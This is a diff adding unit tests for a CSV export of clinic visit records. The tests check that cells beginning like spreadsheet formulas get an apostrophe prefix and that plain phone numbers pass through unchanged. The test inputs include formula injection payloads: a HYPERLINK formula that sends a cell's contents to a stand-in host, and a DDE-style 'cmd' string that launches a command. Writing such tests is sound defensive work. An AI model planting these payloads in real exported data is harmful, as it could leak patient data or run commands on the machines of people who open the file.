@@ -12,6 +12,9 @@ afterAll(() => {
   process.env.TZ = previousZone;
 });
 
+/** The cells of one entry's line (for texts without quotes or line breaks). */
+const cellsOf = (entry: EncounterListItem) => buildVisitsCsv([entry], '', '').csv.split('\n')[1]!.slice(1, -1).split('","');
+
 describe('buildVisitsCsv', () => {
   it('writes the header and one quoted line per entry, newest first, LF between lines and none after the last', () => {
     const entries: EncounterListItem[] = [
@@ -42,6 +45,43 @@ describe('buildVisitsCsv', () => {
         '"He said ""stop""\nrest, fluids","Ibuprofen 400mg after meals; Paracetamol 500mg 3x/day 5 days"\n' +
         '"10/01/2025 09:05","Arta","044","","","","",""',
     );
+  });
+
+  it('puts an apostrophe before every cell that starts like a formula, and keeps a phone of "+" and digits', () => {
+    const entry = pastVisitEntry({
+      patientName: '=HYPERLINK("http://x/?d="&B2,"Click")',
+      phone: '+38344123456',
+      subjective: "+cmd|' /C calc'!A0",
+      objective: '@SUM(A1:A9)',
+      assessment: '-2+3',
+      plan: '\tTab',
+      prescriptions: JSON.stringify([{ drug: '=1+2', dose: '400mg' }]),
+    });
+    expect(buildVisitsCsv([entry], '', '').csv.split('\n')[1]).toBe(
+      `"${visitStampCell(entry.createdAt)}","'=HYPERLINK(""http://x/?d=""&B2,""Click"")","+38344123456",` +
+        `"'+cmd|' /C calc'!A0","'@SUM(A1:A9)","'-2+3","'\tTab","'=1+2 400mg"`,
+    );
+  });
+
+  it.each([
+    { value: '\r=1+1', cell: "'\r=1+1" },
+    { value: ' =1+1', cell: ' =1+1' },
+    { value: 'Arta -Krasniqi', cell: 'Arta -Krasniqi' },
+    { value: "'=quoted already", cell: "'=quoted already" },
+    { value: '', cell: '' },
+  ])('writes the name $value as $cell', ({ value, cell }) => {
+    expect(cellsOf(pastVisitEntry({ patientName: value }))[1]).toBe(cell);
+  });
+
+  it.each([
+    { phone: '+38344123456', cell: '+38344123456' },
+    { phone: '044123456', cell: '044123456' },
+    { phone: '+383 44 123', cell: "'+383 44 123" },
+    { phone: '+1+1', cell: "'+1+1" },
+    { phone: '-1', cell: "'-1" },
+    { phone: '=1', cell: "'=1" },
+  ])('writes the phone $phone as $cell', ({ phone, cell }) => {
+    expect(cellsOf(pastVisitEntry({ phone }))[2]).toBe(cell);
   });
 
   it.each([
